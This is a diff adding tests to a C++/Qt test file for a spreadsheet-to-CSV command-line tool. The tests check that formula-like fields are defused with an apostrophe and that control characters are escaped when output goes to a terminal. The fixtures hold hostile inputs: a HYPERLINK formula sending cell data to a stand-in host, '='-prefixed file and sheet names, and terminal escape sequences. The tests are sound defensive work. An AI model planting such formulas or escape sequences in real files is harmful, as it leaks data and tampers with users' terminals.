@@ -1,7 +1,14 @@
+#include <fcntl.h>
+#include <stdlib.h>
+#include <termios.h>
+#include <unistd.h>
+
+#include <QDir>
 #include <QFile>
 #include <QTemporaryDir>
 #include <QtTest>
 
+#include "cli/cli.h"
 #include "cli/cli_run.h"
 #include "support/fixtures.h"
 
@@ -10,6 +17,41 @@ using namespace cellgrain;
 namespace {
 
 using Run = testing::CliRun;
+
+// A pseudo-terminal in raw mode: what the companion writes to its terminal end is read back,
+// byte for byte, from the other end.
+class Terminal {
+public:
+    Terminal() {
+        master_ = posix_openpt(O_RDWR | O_NOCTTY);
+        if (master_ < 0 || grantpt(master_) != 0 || unlockpt(master_) != 0) return;
+        const int terminal = ::open(ptsname(master_), O_RDWR | O_NOCTTY);
+        if (terminal < 0) return;
+        termios raw{};
+        tcgetattr(terminal, &raw);
+        cfmakeraw(&raw);
+        tcsetattr(terminal, TCSANOW, &raw);
+        fcntl(master_, F_SETFL, O_NONBLOCK);
+        terminal_.open(terminal, QIODevice::WriteOnly, QFileDevice::AutoCloseHandle);
+    }
+    ~Terminal() {
+        terminal_.close();
+        if (master_ >= 0) ::close(master_);
+    }
+    QFile& file() { return terminal_; }
+    // What was written to the terminal so far.
+    QByteArray written() const {
+        QByteArray bytes;
+        char buffer[4096];
+        ssize_t n;
+        while ((n = ::read(master_, buffer, sizeof buffer)) > 0) bytes.append(buffer, n);
+        return bytes;
+    }
+
+private:
+    int master_ = -1;
+    QFile terminal_;
+};
 
 }  // namespace
 
@@ -173,6 +215,77 @@ private slots:
                  "file,sheet,cell,row\r\n" + totals_ + ",Notes,A1,total\r\n" + totals_ +
                      ",Notes,B1,net\r\n");
         QCOMPARE(Run({"all", "--csv", "--jsonl", totals_}).status, 2);
+    }
+
+    // Fields that a spreadsheet would run as formulas get an apostrophe, the file's and the
+    // sheet's too; --csv-raw writes them as they are.
+    void formulasAreDefusedUnlessRaw() {
+        const QString folder = dir_.filePath("formulas");
+        QVERIFY(QDir().mkpath(folder));
+        const QString book = folder + "/=book.xlsx";
+        QVERIFY(testing::XlsxFixture(book)
+                    .sheet("@S")
+                    .text(0, 0, "=HYPERLINK(\"http://x.example/?x=\"&A1, \"x\")")
+                    .text(1, 0, "=1+1")
+                    .text(2, 0, "-5")
+                    .text(3, 0, "+3")
+                    .text(4, 0, "-A1")
+                    .text(5, 0, "plain")
+                    .close());
+        // A relative path, as given: the file field may begin with "=" too.
+        const QString cwd = QDir::currentPath();
+        QVERIFY(QDir::setCurrent(folder));
+        const Run run({"all", "--csv", "=book.xlsx"});
+        const Run raw({"all", "--csv-raw", "=book.xlsx"});
+        QDir::setCurrent(cwd);
+        QCOMPARE(run.status, 0);
+        QCOMPARE(run.out,
+                 QString("file,sheet,cell,row\r\n"
+                         "'=book.xlsx,'@S,A1,\"'=HYPERLINK(\"\"http://x.example/?x=\"\"&A1, "
+                         "\"\"x\"\")\"\r\n"
+                         "'=book.xlsx,'@S,A2,'=1+1\r\n"
+                         "'=book.xlsx,'@S,A3,-5\r\n"
+                         "'=book.xlsx,'@S,A4,+3\r\n"
+                         "'=book.xlsx,'@S,A5,'-A1\r\n"
+                         "'=book.xlsx,'@S,A6,plain\r\n"));
+        QCOMPARE(raw.status, 0);
+        QCOMPARE(raw.out, QString(run.out).remove('\''));
+        QCOMPARE(Run({"all", "--csv-raw", "--jsonl", book}).status, 2);
+        QCOMPARE(Run({"all", "--csv-raw", "-0", book}).err.section('\n', 0, 0),
+                 QString("cellgrain-cli: --csv-raw can't be used with --jsonl or -0"));
+        QCOMPARE(Run({"containing", "-l", "--csv-raw", "x", book}).status, 2);
+    }
+
+    // To a terminal, control characters of cell texts and sheet names (C0, DEL, C1) are escaped
+    // as rows are, so that none reaches it as a control sequence; to a file or a pipe the
+    // records keep them.
+    void csvToATerminalEscapesControlCharacters() {
+        const QString book = dir_.filePath("controls.xlsx");
+        const QString sheet = QString("S") + QChar(0x9B) + "31m" + QChar(0x7F);
+        QVERIFY(testing::XlsxFixture(book)
+                    .sheet(sheet)
+                    .text(0, 0, "esc_x001B_]0;title_x0007_, bell")
+                    .text(1, 0, "two\nlines\\")
+                    .close());
+        Terminal terminal;
+        if (!terminal.file().isOpen()) QSKIP("no pseudo-terminal here");
+        for (const char* option : {"--csv", "--csv-raw"}) {
+            QTextStream out(&terminal.file());
+            out.setEncoding(QStringConverter::Utf8);
+            QString err;
+            QTextStream e(&err);
+            QCOMPARE(Cli(out, e).run({"all", option, book}), 0);
+            out.flush();
+            QCOMPARE(QString::fromUtf8(terminal.written()),
+                     "file,sheet,cell,row\r\n" + book +
+                         ",S\\x9B31m\\x7F,A1,"
+                         "\"esc\\x1B]0;title\\x07, bell\"\r\n" +
+                         book + ",S\\x9B31m\\x7F,A2,two\\nlines\\\\\r\n");
+        }
+        const Run piped({"all", "--csv", book});
+        QCOMPARE(piped.out, "file,sheet,cell,row\r\n" + book + ',' + sheet + ",A1,\"esc" +
+                                QChar(0x1B) + "]0;title" + QChar(0x07) + ", bell\"\r\n" + book +
+                                ',' + sheet + ",A2,\"two\nlines\\\"\r\n");
     }
 };
 
